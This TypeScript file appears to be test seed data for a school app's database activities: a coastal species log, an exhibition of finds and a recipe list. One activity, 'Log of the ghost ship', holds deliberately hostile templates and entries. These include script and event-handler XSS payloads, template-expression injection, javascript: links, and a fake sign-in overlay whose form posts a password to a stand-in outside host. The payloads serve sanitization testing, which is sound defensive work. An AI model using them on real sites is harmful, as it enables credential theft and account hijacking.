import type { ActivityPlan, SchoolFile } from '../courses.ts';
import { pdfFile, picture } from '../samples.ts';
import type { TagName } from '../tags.ts';

/** What a teacher asks of each entry. */
export interface FieldPlan {
  readonly type: string;
  readonly name: string;
  readonly required?: true;
  readonly param1?: string;
  readonly param2?: string;
  readonly param3?: string;
  readonly param4?: string;
  readonly param5?: string;
}

/** What somebody has added before the world began. */
export interface EntryPlan {
  readonly by: number;
  /** Hours before now. */
  readonly ago: number;
  /** The place of its group among those of the course; absent for everybody. */
  readonly group?: number;
  readonly waits?: true;
  readonly tags?: readonly TagName[];
  /** By the names of the fields; a pair for what has two parts. */
  readonly values: Readonly<Record<string, string | readonly [string, string]>>;
  /** Their `area` is the name of the field. */
  readonly files?: readonly SchoolFile[];
}

export interface DataSettings {
  readonly fields: readonly FieldPlan[];
  readonly entries?: readonly EntryPlan[];
  readonly approval?: true;
  readonly comments?: true;
  readonly opens?: number;
  readonly closes?: number;
  /** How many entries each student has to add, and how many before seeing those of others. */
  readonly required?: number;
  readonly requiredToView?: number;
  /** "listtemplate" and so on, as the site gives them. */
  readonly templates?: Readonly<Record<string, string>>;
  readonly assessed?: number;
  readonly ratingScale?: number;
}

const DAY = 86400;

/** Sites keep days as their noon. */
const day = (time: number) => String(Math.floor(time / DAY) * DAY + DAY / 2);

const COUNTED = {
  listtemplateheader: '<h3 class="log-title">The log of the coast</h3>\n<div class="log">',
  listtemplate: `<div class="log-entry tide-[[Tide]]">
  <div class="log-photo">[[Photo]]</div>
  <h4>[[Species]] <small>&times; [[How many]]</small></h4>
  <p>{ [[Day]] } by ##user## &middot; [[Weather]]</p>
  <p class="log-buttons">##more## ##edit## ##delete##</p>
  ##comments##
</div>`,
  listtemplatefooter: '</div><p><small>Questions? anna@iffley.example</small></p>',
  singletemplate: `<table class="log-table" width="900"><tbody>
<tr><td colspan="2"><h3>[[Species]]</h3></td></tr>
<tr><td colspan="2">[[Photo]]</td></tr>
<tr><th>How many</th><td>[[How many]]</td></tr>
<tr><th>Day</th><td>[[Day]]</td></tr>
<tr><th>Where</th><td>[[Where]]</td></tr>
<tr><th>Weather</th><td>[[Weather]]</td></tr>
<tr><th>Tide</th><td>[[Tide]]</td></tr>
<tr><th>Seen with it</th><td>[[Seen with it]]</td></tr>
<tr><th>Tools</th><td>[[Tools]]</td></tr>
<tr><th>Notes</th><td>[[Notes]]</td></tr>
<tr><th>Q&amp;A sheet</th><td>[[Q&amp;A sheet]]</td></tr>
<tr><th>Read on</th><td>[[Read on]]</td></tr>
<tr><th>Added</th><td>##userpicture## ##user##, ##timeadded## (changed ##timemodified##)</td></tr>
<tr><td colspan="2">##tags##</td></tr>
<tr><td colspan="2">##edit## ##delete## ##approve## ##disapprove## ##comments## ##export##</td></tr>
</tbody></table>`,
  addtemplate: `<h3>What did you count?</h3>
<table class="log-table" width="900"><tbody>
<tr><th>Species</th><td>[[Species]]</td></tr>
<tr><th>How many</th><td>[[How many]]</td></tr>
<tr><th>Day</th><td>[[Day]]</td></tr>
<tr><th>Where</th><td>[[Where]]</td></tr>
<tr><th>Weather</th><td>[[Weather]]</td></tr>
<tr><th>Tide</th><td>[[Tide]]</td></tr>
<tr><th>Seen with it</th><td>[[Seen with it]]</td></tr>
<tr><th>Tools</th><td>[[Tools]]</td></tr>
<tr><th>Photo</th><td>[[Photo]]</td></tr>
<tr><th>Notes</th><td>[[Notes]]</td></tr>
<tr><th>Q&amp;A sheet</th><td>[[Q&amp;A sheet]]</td></tr>
<tr><th>Read on</th><td>[[Read on]]</td></tr>
</tbody></table>`,
  asearchtemplate: `<table class="log-table"><tbody>
<tr><th>Species</th><td>[[Species]]</td></tr>
<tr><th>Day</th><td>[[Day]]</td></tr>
<tr><th>Weather</th><td>[[Weather]]</td></tr>
<tr><th>Seen with it</th><td>[[Seen with it]]</td></tr>
<tr><th>First name</th><td>##firstname##</td></tr>
<tr><th>Last name</th><td>##lastname##</td></tr>
</tbody></table>`,
  csstemplate: `.log-entry { border-inline-start: 4px solid #2a9d8f; padding: 0 12px 8px; margin: 0 0 20px }
.log-entry.tide-Low { border-color: #e9c46a }
.log-title, .log h4 { margin: 8px 0 4px }
.log-photo img { max-height: 160px }
@media (min-width: 700px) { .log-photo { float: right; max-width: 240px } }`,
};

/** What a careless site lets through. Whatever of it runs sets `window.escaped`. */
const HOSTILE = {
  listtemplateheader: `<script>window.escaped = 'script'</script><style>ion-header { display: none }</style>
<div class="bait" style="position: fixed; inset: 0; z-index: 99999; background: red">Your session has ended.
<form action="https://elsewhere.example/"><input type="password" name="password"><button>Sign in</button></form></div>`,
  listtemplate: `<img src="x" onerror="window.escaped = 'image'">
{{ constructor.constructor("window.escaped = 'expression'")() }} { 1, 2 } anna@iffley.example @if (true) {
<a href="[[Link]]">To the boat</a> <b title="[[Name]]" onclick="window.escaped = 'click'">[[Name]]</b>
<addon-mod-data-field-plugin onload="window.escaped = 'element'"></addon-mod-data-field-plugin>
<iframe srcdoc="<script>parent.escaped = 'frame'</script>"></iframe> ##more## ##delete## ##nothing## [[No such field]]</div></div></div>`,
  listtemplatefooter: '</div></ion-content></body><p>The end of the list</p>',
  singletemplate: '<div id="app-root">[[Name]] [[Name]] <a href=" java&#10;script:window.escaped=1">[[Link]]</a></div>',
  csstemplate: `@import url('https://elsewhere.example/all.css');
@font-face { font-family: Roboto; src: url('https://elsewhere.example/font.woff2') }
ion-toolbar, :root ion-tab-bar, .bait:is(div, p) { display: none !important }
:root:has(b) { --ion-background-color: red }
b { color: rgb(1, 2, 3); position: fixed; top: 0; & { color: red } :root:has(&) { display: none } }
</style><script>window.escaped = 'style sheet'</script>`,
};

const NAMES = ['A gull feather', 'Green glass', 'Half a plate', 'A letter, wet', 'Rope, 3 m', 'A crab claw'];

/** One with everything; one to be approved, in groups; one that opens step by step; one with nothing good in mind. */
export const databases = (now: number): ActivityPlan[] => [
  {
    type: 'data',
    name: 'What we counted',
    intro: '<p>One entry for each place and day.</p>',
    completion: 2,
    doneWhen: 'submitted',
    settings: {
      comments: true,
      assessed: 1,
      ratingScale: 10,
      templates: COUNTED,
      fields: [
        { type: 'text', name: 'Species', required: true },
        { type: 'number', name: 'How many', required: true },
        { type: 'date', name: 'Day' },
        { type: 'latlong', name: 'Where' },
        { type: 'menu', name: 'Weather', param1: 'Calm\nWindy\nStorm' },
        { type: 'radiobutton', name: 'Tide', param1: 'Low\r\nHigh' },
        { type: 'checkbox', name: 'Seen with it', param1: 'Limpets\nCrabs\nSeaweed' },
        { type: 'multimenu', name: 'Tools', param1: 'Lens\nNet\nBucket' },
        { type: 'picture', name: 'Photo', param1: '320', param2: '180', param4: '160', param5: '90' },
        { type: 'textarea', name: 'Notes' },
        { type: 'file', name: 'Q&A sheet', param3: '2097152' },
        { type: 'url', name: 'Read on', param1: '1' },
      ],
      entries: [
        {
          by: 8,
          ago: 50,
          tags: ['crabs', 'rock pools'],
          values: {
            Species: 'Shore crab',
            'How many': '14',
            Day: day(now - 2 * DAY),
            Where: ['54.7805', '-1.5842'],
            Weather: 'Windy',
            Tide: 'Low',
            'Seen with it': 'Limpets##Seaweed',
            Tools: 'Bucket',
            Notes:
              '<p>Under <strong>every</strong> stone. The smallest was as large as a lentil.</p><p><img src="@@PLUGINFILE@@/stone.png" alt="The stone"></p><p><span lang="en" class="multilang">Low tide at noon.</span><span lang="de" class="multilang">Ebbe um zwölf.</span></p>',
            'Read on': 'https://tides.example/crabs',
            Photo: ['crab.png', 'A crab on a stone'],
          },
          files: [
            { ...picture('crab.png', 81), area: 'Photo' },
            { ...picture('thumb_crab.png', 81, '/', 160, 90), area: 'Photo' },
            { ...picture('stone.png', 82), area: 'Notes' },
            { ...pdfFile('Crabs.pdf', 'Questions about crabs', ['Who feeds the crabs?']), area: 'Q&A sheet' },
          ],
        },
        {
          by: 3,
          ago: 26,
          tags: ['weather'],
          values: {
            Species: 'Limpet <common>',
            'How many': '230',
            Day: day(now - DAY),
            Where: ['54.7811', '-1.5799'],
            Weather: 'Calm',
            Tide: 'High',
            'Seen with it': 'Crabs',
            Tools: 'Lens##Net',
            Notes: '<p>They sit where the <em>waves</em> are.</p>',
          },
        },
        { by: 9, ago: 20, values: { Species: 'Estrella de mar', 'How many': '1' } },
      ],
    } satisfies DataSettings,
  },
  {
    type: 'data',
    name: 'Finds for the exhibition',
    intro: '<p>A teacher looks at each of them before the others see it.</p>',
    groupMode: 1,
    settings: {
      approval: true,
      fields: [
        { type: 'text', name: 'Find', required: true },
        { type: 'textarea', name: 'Story' },
        { type: 'menu', name: 'Shelf', param1: 'Left\nMiddle\nRight' },
        { type: 'picture', name: 'Picture' },
      ],
      entries: Array.from({ length: 31 }, (_, index) => ({
        by: [6, 7, 8, 9, 10, 11][index % 6],
        ago: 100 + index,
        group: index % 2,
        ...(index === 4 && { waits: true }),
        values: {
          Find: `${NAMES[index % NAMES.length]} (${31 - index})`,
          Story: `<p>Found after the ${index % 2 ? 'storm' : 'spring tide'}.</p>`,
          Shelf: ['Left', 'Middle', 'Right'][index % 3],
        },
      })),
    } satisfies DataSettings,
  },
  {
    type: 'data',
    name: 'Recipes from the galley',
    intro: '<p>Give one, then take as many as you like.</p>',
    settings: {
      required: 2,
      requiredToView: 1,
      fields: [
        { type: 'text', name: 'Dish', required: true },
        { type: 'number', name: 'Minutes' },
      ],
      templates: {
        listtemplateheader: '<table><thead><tr><th>Dish</th><th>Minutes</th><th></th></tr></thead><tbody>',
        listtemplate: '<tr><td>[[Dish]]</td><td>[[Minutes]]</td><td>##more##</td></tr>',
        listtemplatefooter: '</tbody></table>',
      },
      entries: [
        { by: 10, ago: 30, values: { Dish: 'Soupe au pistou', Minutes: '40' } },
        { by: 15, ago: 10, values: { Dish: 'Toast, burnt', Minutes: '9' } },
      ],
    } satisfies DataSettings,
  },
  {
    type: 'data',
    name: 'Log of the ghost ship',
    intro: '<p>Nothing in this log may run.</p>',
    settings: {
      fields: [
        { type: 'text', name: 'Name' },
        { type: 'url', name: 'Link', param1: '1', param2: 'Come aboard' },
      ],
      templates: HOSTILE,
      entries: [
        { by: 8, ago: 9, values: { Name: 'The Flying One', Link: "javascript:window.escaped='link'" } },
        {
          by: 9,
          ago: 8,
          values: { Name: `"><img src=x onerror="window.escaped='name'">[[Link]]`, Link: 'https://tides.example/' },
        },
      ],
    } satisfies DataSettings,
  },
];
